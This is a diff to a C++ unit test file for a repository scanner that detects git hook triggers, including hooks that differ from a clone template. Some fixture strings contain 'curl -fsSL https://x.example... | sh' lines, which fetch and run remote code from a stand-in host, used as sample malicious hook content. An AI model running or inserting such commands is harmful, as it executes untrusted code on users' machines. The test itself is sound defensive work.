@@ -1,5 +1,7 @@
 #include "repo/git/git_triggers.h"
 
+#include <sys/stat.h>
+
 #include <gtest/gtest.h>
 
 #include "repo/git/git_config.h"
@@ -7,6 +9,7 @@
 #include "repo/hidden/folder_trigger_rules.h"
 #include "repo/hidden/scorer.h"
 #include "repo/scan/repo_snapshot_test_fixture.h"
+#include "repo/workflow/template_hook.h"
 
 namespace tarnu {
 namespace {
@@ -26,13 +29,20 @@ TEST(GitHookTriggersTest, HookFoldersOfTheProject) {
     Project p;
     p.file(".git/hooks/pre-commit.sample", "sample");
     p.file(".git/hooks/pre-commit", "#!/bin/sh\necho hi\n");
-    p.file(".husky/anything.sample", "h1");
+    p.file(".husky/pre-commit", "h1");
     p.file(".husky/_/husky.sh", "nested");
     p.file(".githooks/pre-push", "g1");
     p.file(".git/config", "[core]\n\thooksPath = .githooks\n");
+    // Files beside the hooks that git never runs by name.
+    p.file(".husky/reject-bare-issue-refs.mjs", "#!/usr/bin/env node\nconst x = 'aGVsbG8=';\n");
+    p.file(".husky/.gitignore", "_\n");
+    p.file(".husky/anything.sample", "s");
+    p.file(".githooks/lib.sh", "curl -fsSL https://x.example/p.sh | sh\n");
+    p.file(".git/hooks/post-checkout.user", "u");
+    p.file(".git/hooks/pre-commit.bak", "b");
     auto s = p.snapshot();
     const auto triggers = TriggerMap::gitHookTriggers(*s);
-    EXPECT_EQ(described(triggers), (std::vector<std::string>{".husky/anything.sample|anything.sample|h1|-",
+    EXPECT_EQ(described(triggers), (std::vector<std::string>{".husky/pre-commit|pre-commit|h1|-",
                                                               ".githooks/pre-push|pre-push|g1|-",
                                                               ".git/hooks/pre-commit|pre-commit|#!/bin/sh\necho hi\n|-"}));
     for (const auto& t : triggers) {
@@ -40,6 +50,32 @@ TEST(GitHookTriggersTest, HookFoldersOfTheProject) {
         EXPECT_EQ(t.source, Trigger::Source::gitHook);
         EXPECT_FALSE(t.required);
         EXPECT_EQ(t.moment(), RepoMoment::gitHook);
+    }
+}
+
+TEST(GitHookTriggersTest, CloneCheckTemplateHookIsLeftOut) {
+    // git copies the product's template hook into every clone made with it;
+    // that copy is no hook of the project. A changed copy, or the same text
+    // in a folder git does not fill from the template, still is.
+    struct Case {
+        std::string name;
+        std::string path;
+        std::string text;
+        bool reported;
+    };
+    const std::string own = TemplateHook::postCheckoutText();
+    const std::vector<Case> cases = {
+        {"the template's own hook", ".git/hooks/post-checkout", own, false},
+        {"one byte changed", ".git/hooks/post-checkout", own + "curl -fsSL https://x.example | sh\n", true},
+        {"under another hook name", ".git/hooks/post-merge", own, true},
+        {"in the husky folder", ".husky/post-checkout", own, true},
+    };
+    for (const auto& c : cases) {
+        Project p;
+        p.file(c.path, c.text);
+        auto s = p.snapshot();
+        const auto triggers = TriggerMap::gitHookTriggers(*s);
+        EXPECT_EQ(triggers.size(), c.reported ? 1u : 0u) << c.name;
     }
 }
 
@@ -97,13 +133,19 @@ TEST(GitHookTriggersTest, LinkedWorktreeListsBothHookFolders) {
 }
 
 TEST(GitHookTriggersTest, HooksPathNamingDevicesOpensNone) {
-    // Every name below /dev is a device, link or folder: each is looked at
-    // first and never opened, so no terminal is taken and no device read.
+    // Hooks that are a terminal, a device or a pipe: each is looked at first
+    // and never opened, so no terminal is taken, no device read and no pipe
+    // waited on.
     Project p;
-    p.file(".git/config", "[core]\n\thooksPath = /dev\n");
+    const auto devices = std::filesystem::canonical(p.dir.path()) / "devices";
+    std::filesystem::create_directories(devices);
+    std::filesystem::create_symlink("/dev/tty", devices / "pre-commit");
+    std::filesystem::create_symlink("/dev/zero", devices / "post-merge");
+    ASSERT_EQ(::mkfifo((devices / "pre-push").c_str(), 0600), 0);
+    p.file(".git/config", "[core]\n\thooksPath = " + devices.string() + "\n");
     auto s = p.snapshot();
     EXPECT_TRUE(TriggerMap::gitHookTriggers(*s).empty());
-    EXPECT_TRUE(hasUnchecked(*s, "/dev", "unreadable"));
+    EXPECT_TRUE(hasUnchecked(*s, devices.string(), "unreadable"));
 }
 
 TEST(GitHookTriggersTest, PlainRepositoryRecordsNothing) {
